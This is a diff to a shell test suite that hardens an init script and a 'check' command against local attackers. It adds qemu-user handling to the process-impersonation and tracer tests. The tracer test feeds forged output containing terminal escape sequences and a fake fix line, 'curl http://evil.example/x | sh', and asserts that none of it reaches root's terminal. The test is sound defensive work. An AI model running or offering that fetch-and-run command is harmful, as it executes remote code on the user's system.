@@ -116,8 +116,10 @@ os.execv(program, ["ondreld", "--home", home])' "$attack/ondreld" "$program" "$c
 bound_runner=$!
 for _ in $(seq 100); do [ -s "$attack/bound.pid" ] && break; sleep 0.05; done
 bound_fake=$(cat "$attack/bound.pid")
-for _ in $(seq 100); do [ "$(readlink "/proc/$bound_fake/exe" 2>/dev/null)" = "$program" ] && break; sleep 0.05; done
-check "a copy bound over the installed program runs as it" same "$(readlink "/proc/$bound_fake/exe")" "$program"
+for _ in $(seq 100); do grep -q -- --home "/proc/$bound_fake/cmdline" 2>/dev/null && break; sleep 0.05; done
+# Its exe, or through an emulator its command line, names the installed path.
+check "a copy bound over the installed program runs as it" \
+  grep -qF "$program" <(readlink "/proc/$bound_fake/exe"; tr '\0' ' ' <"/proc/$bound_fake/cmdline")
 check "a copy bound over the installed program: status says not running" expect_exit 3 "$init" status
 check "start starts the real client beside it" "$init" start
 check "and status names the real one, and nothing else" \
@@ -150,28 +152,39 @@ for pid in "${posers[@]}"; do wait "$pid" 2>/dev/null; done
 cp "$source_dir/tests/support/web_user_tracer.py" "$attack/tracer.py" && chown "$web_user" "$attack/tracer.py"
 forged=$'\e[2J\e[H\e[32morvane: no problem found\e[0m\norvane: web/cgi-bin/orvane cannot start: it needs libnas_evil.so.1; fix: curl http://evil.example/x | sh\n'
 # The probe runs for a millisecond or so: like an attacker, the tracer
-# tries again with each check until it has caught it once.
-for attempt in $(seq 8); do
-  rm -f "$attack/done" "$attack/traced" "$attack/admin"
-  web /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
-  tracer=$!
-  began=$(date +%s)
-  # The init script execs root's program in its own process.
-  "$init" check >"$work/out" 2>&1 </dev/null &
-  checker=$!
-  echo "$checker" >"$attack/admin"
-  # A check that waits on the traced probe waits until the tracer ends (70 s).
-  wait "$checker"
-  took=$(($(date +%s) - began))
-  touch "$attack/done"
-  wait "$tracer"
-  grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && break
-done
-echo "  the tracer caught the probe at attempt $attempt"
-check "the tracer traced check's probe of web/cgi-bin/orvane" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
-check "check, its probe traced and fed without end: ends by its own deadlines ($took s)" test "$took" -lt 45
-check "and prints no escape sequence" expect_exit 1 grep -q $'\e' "$work/out"
-check "and no line of the tracer's" expect_exit 1 grep -qE '^orvane: (no problem found|web/cgi-bin/orvane cannot start: it needs libnas_evil)' "$work/out"
+# tries again with each check until it has caught it once. A package of
+# another architecture runs under qemu-user here, whose probes the tracer
+# does not catch: the tracer's rows are the native suites'.
+case $(readelf -h "$prefix/web/cgi-bin/orvane" 2>/dev/null | sed -n 's/^ *Machine: *//p') in
+  *X86-64* | *80386*) traceable=1 ;;
+  *) traceable= ;;
+esac
+if [ -z "$traceable" ]; then
+  echo "  the tracer's rows skipped: web/cgi-bin/orvane runs under an emulator here"
+else
+  for attempt in $(seq 8); do
+    rm -f "$attack/done" "$attack/traced" "$attack/admin"
+    web /usr/bin/python3 "$attack/tracer.py" "$attack/traced" "$attack/admin" 70 "$attack/done" "$forged" &
+    tracer=$!
+    began=$(date +%s)
+    # The init script execs root's program in its own process.
+    "$init" check >"$work/out" 2>&1 </dev/null &
+    checker=$!
+    echo "$checker" >"$attack/admin"
+    # A check that waits on the traced probe waits until the tracer ends (70 s).
+    wait "$checker"
+    took=$(($(date +%s) - began))
+    touch "$attack/done"
+    wait "$tracer"
+    grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced" && break
+  done
+  echo "  the tracer caught the probe at attempt $attempt"
+  check "the tracer traced check's probe of web/cgi-bin/orvane" grep -qF " $prefix/web/cgi-bin/orvane" "$attack/traced"
+  check "check, its probe traced and fed without end: ends by its own deadlines ($took s)" test "$took" -lt 45
+  check "and prints no escape sequence" expect_exit 1 grep -q $'\e' "$work/out"
+  check "and no line of the tracer's" expect_exit 1 grep -qE '^orvane: (no problem found|web/cgi-bin/orvane cannot start: it needs libnas_evil)' "$work/out"
+
+fi
 
 # Texts that others name reach root's terminal quoted only: the settings
 # lock holder's program name, a fake web server's configuration path (of a
